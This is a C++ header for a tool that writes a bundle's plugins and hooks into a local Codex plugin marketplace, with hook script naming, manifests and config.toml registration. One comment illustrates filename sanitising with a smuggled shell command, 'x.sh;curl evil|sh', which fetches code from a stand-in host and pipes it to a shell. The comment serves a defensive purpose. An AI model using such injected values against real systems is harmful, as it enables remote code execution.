#pragma once

// The Codex writer's local plugin marketplace: the bundle's plugins laid out
// under kestrove-marketplace/, the generated hook plugin
// "kestrove-imported-hooks" that wraps the bundle's hooks, the marketplace
// registration and plugin enablement in config.toml, and HOOKS-NOT-PORTED.md.

#include <string>
#include <string_view>
#include <vector>

#include "base/error.hpp"
#include "schema/bundle.hpp"
#include "writer/codex_config.hpp"
#include "writer/file_writer.hpp"

namespace ostrivel::writer {

// The script's file name inside the hook plugin's hooks/: the slug of the
// name's stem (else of ID, else of Name) and the name's extension, or one
// chosen from Language (".sh", ".js", else ".py") when the name has none. An
// extension holding anything but ASCII letters, digits, "_" and "-" is not
// taken as one, so the file name never carries a character the shell would
// act on ("x.sh;curl evil|sh" gives "x-sh-curl-evil-sh.py").
[[nodiscard]] std::string hookScriptFilename(const schema::Hook& hook);

// The command that runs the hook's script from the plugin root:
// "bash ./hooks/<file>", "node ./hooks/<file>" or "python3 ./hooks/<file>".
// The script file names of `hooks`, in order: `hookScriptFilename` of each,
// with "-2", "-3", ... put before the extension of a name an earlier hook
// already took, so no hook's script is kept out by another's.
[[nodiscard]] std::vector<std::string> hookScriptFilenames(const schema::List<schema::Hook>& hooks);

// The command that runs a hook script named `filename`.
[[nodiscard]] std::string hookCommandFor(const schema::Hook& hook, const std::string& filename);

[[nodiscard]] std::string hookCommand(const schema::Hook& hook);

// The generated hook plugin: one exec script per hook, hooks/hooks.json and
// scripts/smoke-test-hooks.sh.
[[nodiscard]] schema::Plugin codexHookPlugin(const schema::List<schema::Hook>& hooks);

// The plugins the marketplace gets: the bundle's plugins in order, then,
// when the bundle has hooks, the generated hook plugin. A bundle plugin that
// is itself a hook plugin written earlier (its slug is
// "kestrove-imported-hooks", as when the bundle was read from a Codex home
// this program wrote) is left out then, since the generated one replaces it.
[[nodiscard]] std::vector<schema::Plugin> codexPluginsForBundle(const schema::Bundle& bundle);

// Whether the plugin has a file at `test` ("dir/" matches any path below it).
[[nodiscard]] bool pluginHasFile(std::string_view test, const schema::Plugin& plugin);
// "Commands", "Hooks", "Skills", "Agents", "MCP" as the files show; else
// ["Reference"].
[[nodiscard]] std::vector<std::string> pluginCapabilities(const schema::Plugin& plugin);
// The plugin's .codex-plugin/plugin.json object.
[[nodiscard]] nlohmann::json codexPluginManifest(const schema::Plugin& plugin);
// The marketplace's .agents/plugins/marketplace.json object.
[[nodiscard]] nlohmann::json codexMarketplaceManifest(const std::vector<schema::Plugin>& plugins);

// Replaces "${CLAUDE_PLUGIN_ROOT}" and then "$CLAUDE_PLUGIN_ROOT" by ".".
[[nodiscard]] std::string rewriteClaudePluginRefs(std::string_view text);

// The config.toml tables: marketplaces.kestrove-import (source_type "local",
// source `marketplaceDir`) and plugins."<slug>@kestrove-import" enabled.
[[nodiscard]] TomlTables codexPluginConfigTables(const std::vector<schema::Plugin>& plugins,
                                                 std::string_view marketplaceDir);

// The config.toml edit that registers the marketplace and enables
// `plugins`, with the marketplace directory made absolute (a relative root is
// taken from the working directory); fails only when it cannot be.
[[nodiscard]] Result<CodexConfigEdit> codexPluginConfigEdit(
    const TargetRoot& target, const std::vector<schema::Plugin>& plugins);

// Merges `codexPluginConfigEdit` into config.toml through `mergeCodexConfig`.
// Nothing in a dry run or with `SkipPlatformConfig`.
[[nodiscard]] Status applyCodexPluginConfig(TargetRoot& target,
                                            const std::vector<schema::Plugin>& plugins);

// Frame order 11: writes every plugin's files and plugin.json, then the
// marketplace.json. The frame calls it when `codexPluginsForBundle` is not
// empty and returns its first error (aborts); files already written stay.
// The frame merges config.toml itself.
[[nodiscard]] Status writeCodexPluginFiles(TargetRoot& target,
                                           const std::vector<schema::Plugin>& plugins);

// `writeCodexPluginFiles`, then `applyCodexPluginConfig`.
[[nodiscard]] Status writeCodexPlugins(TargetRoot& target,
                                       const std::vector<schema::Plugin>& plugins);

// The text of HOOKS-NOT-PORTED.md.
[[nodiscard]] std::string codexHooksNote(const schema::List<schema::Hook>& hooks,
                                         bool skipPlatformConfig);

// Frame order 14: writes root/HOOKS-NOT-PORTED.md through the write policy.
// The frame calls it when the bundle has hooks and ignores its result.
Status writeCodexHooksNote(TargetRoot& target, const schema::List<schema::Hook>& hooks);

}  // namespace ostrivel::writer
